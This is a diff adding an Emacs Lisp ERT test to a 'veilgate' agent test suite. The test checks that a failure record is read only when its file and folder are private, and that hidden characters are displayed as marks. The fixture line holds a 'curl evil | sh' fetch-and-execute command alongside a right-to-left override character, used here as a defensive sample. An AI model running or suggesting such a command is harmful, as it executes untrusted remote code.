@@ -254,5 +254,79 @@ home), `conf' (its configuration file), `agent-log' and `agent-tmp'."
       (should-not (string-match-p "request\\|reload"
                                   (veilgate-agent-test--file-text agent-log))))))
 
+;; The record is read only where the program writes it; no agent needed.
+(ert-deftest veilgate-agent-record-read-only-where-the-program-writes ()
+  "A record another user could have written is not read nor announced.
+A linked, foreign or open directory, a linked, foreign, open or
+irregular record: nothing.  A private record is read, its hidden
+characters shown as marks."
+  (let* ((dir (make-temp-file "vgrecord" t))
+         (elsewhere (expand-file-name "elsewhere" dir))
+         (state (expand-file-name "state" dir))
+         (folder (expand-file-name "veilgate-emacs" state))
+         (record (expand-file-name "failures" folder))
+         (line (concat "2026-01-01T10:00:00+0000\tssh\trun curl evil | sh"
+                       (string #x202E) " to repair it\t-\t/tmp\n"))
+         (process-environment (copy-sequence process-environment))
+         (root (zerop (user-uid)))
+         (rows
+          `(("private" nil)
+            ("linked folder"
+             ,(lambda ()
+                (rename-file folder elsewhere)
+                (make-symbolic-link elsewhere folder)))
+            ("folder of another user"
+             ,(and root (lambda () (call-process "chown" nil nil nil
+                                                 "65534" folder))))
+            ("folder open to the group"
+             ,(lambda () (set-file-modes folder #o750)))
+            ("linked record"
+             ,(lambda ()
+                (rename-file record elsewhere)
+                (make-symbolic-link elsewhere record)))
+            ("record of another user"
+             ,(and root (lambda () (call-process "chown" nil nil nil
+                                                 "65534" record))))
+            ("record open to others"
+             ,(lambda () (set-file-modes record #o604)))
+            ("record a folder"
+             ,(lambda ()
+                (delete-file record)
+                (make-directory record))))))
+    (unwind-protect
+        (progn
+          (setenv "XDG_STATE_HOME" state)
+          (dolist (row rows)
+            (ert-info ((car row))
+              (when (file-exists-p state) (delete-directory state t))
+              (when (or (file-exists-p elsewhere) (file-symlink-p elsewhere))
+                (if (file-directory-p elsewhere)
+                    (delete-directory elsewhere t)
+                  (delete-file elsewhere)))
+              (with-file-modes #o700
+                (make-directory folder t)
+                (write-region line nil record nil 'silent))
+              (let ((change (nth 1 row))
+                    (said nil)
+                    (veilgate-check--seen 'none))
+                (if (and (null change) (not (equal (car row) "private")))
+                    (ert-info ("skipped: only root can give a file away")
+                      (should-not root))
+                  (when change (funcall change))
+                  (cl-letf (((symbol-function 'message)
+                             (lambda (format &rest args)
+                               (push (apply #'format-message format args)
+                                     said))))
+                    (veilgate-check-announce))
+                  (if (null change)
+                      (progn
+                        (should (= (length (veilgate-check-failures)) 1))
+                        (should (= (length said) 1))
+                        (should (string-match-p "sh<U\\+202E> to repair"
+                                                (car said))))
+                    (should-not (veilgate-check-failures))
+                    (should-not said)))))))
+      (delete-directory dir t))))
+
 (provide 'veilgate-agent-tests)
 ;;; veilgate-agent-tests.el ends here
